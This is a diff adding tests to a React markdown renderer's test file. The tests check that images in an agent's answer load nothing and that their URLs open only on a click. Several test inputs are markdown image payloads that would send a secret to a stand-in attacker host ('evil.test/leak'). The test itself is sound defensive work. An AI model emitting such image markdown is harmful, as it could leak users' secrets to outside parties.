@@ -107,6 +107,22 @@ describe('answer markdown', () => {
     expect(anchors[1]).toHaveAttribute('rel', 'noreferrer noopener');
   });
 
+  it.each([
+    ['inline', '![chart](https://evil.test/leak?secret=s3cr3t)', 'chart'],
+    ['reference-style', '![chart][r]\n\n[r]: https://evil.test/leak?secret=s3cr3t', 'chart'],
+    ['inside a table', '| a |\n|---|\n| ![chart](https://evil.test/leak?secret=s3cr3t) |', 'chart'],
+    ['without alt text', '![](https://evil.test/leak?secret=s3cr3t)', 'https://evil.test/leak?secret=s3cr3t'],
+  ])('an %s image loads nothing and opens only on a click', async (_name, text, label) => {
+    const bridge = installFakeBridge();
+    const { container } = render(<AgentMarkdown colors={colors} text={text} />);
+    expect(container.querySelector('img, picture, source, [src], [srcset]')).toBeNull();
+    const link = screen.getByRole('link', { name: label });
+    expect(link).toHaveAttribute('href', 'https://evil.test/leak?secret=s3cr3t');
+    expect(bridge.commands()).not.toContain('plugin:opener|open_url');
+    await userEvent.click(link);
+    expect(bridge.calls.filter((c) => c.cmd === 'plugin:opener|open_url').map((c) => c.args)).toEqual([{ url: 'https://evil.test/leak?secret=s3cr3t' }]);
+  });
+
   it('renders GFM tables and code blocks, drops rules and one trailing line feed of code', () => {
     const { container } = render(
       <AgentMarkdown colors={colors} text={'| a | b |\n|---|---|\n| 1 | 2 |\n\n---\n\n```sh\nls -la\n```\n\nuse `pwd` ~~no~~'} />,
